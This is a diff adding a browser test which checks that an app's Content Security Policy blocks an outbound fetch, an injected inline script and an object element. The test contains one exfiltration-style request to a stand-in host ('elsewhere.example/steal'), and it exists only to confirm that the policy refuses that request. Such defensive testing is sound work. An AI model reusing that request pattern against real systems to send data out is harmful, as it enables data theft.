@@ -82,3 +82,37 @@ test('the app starts when its databases are broken', async () => {
   expect(await stores('zeza-secure-values')).toEqual(['entries']);
   await page.close();
 });
+
+test('the page policy refuses connections to unnamed hosts, inline scripts and objects', async () => {
+  const page = await browser.newPage();
+  await page.goto(inject('appUrl'));
+  await page.getByTestId('splash-page').waitFor();
+  const refused = await page.evaluate(async () => {
+    const violations: string[] = [];
+    document.addEventListener('securitypolicyviolation', (e) =>
+      violations.push(e.effectiveDirective),
+    );
+    const fetched = await fetch('https://elsewhere.example/steal?x=1').then(
+      () => 'fetched',
+      () => 'refused',
+    );
+    const script = document.createElement('script');
+    script.textContent = 'window.__inlineRan = true';
+    document.body.append(script);
+    const object = document.createElement('object');
+    object.data = '/favicon.svg';
+    document.body.append(object);
+    await new Promise((r) => setTimeout(r, 200));
+    return {
+      fetched,
+      inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true,
+      violations: [...new Set(violations)].sort(),
+    };
+  });
+  expect(refused).toEqual({
+    fetched: 'refused',
+    inlineRan: false,
+    violations: ['connect-src', 'object-src', 'script-src-elem'],
+  });
+  await page.close();
+});
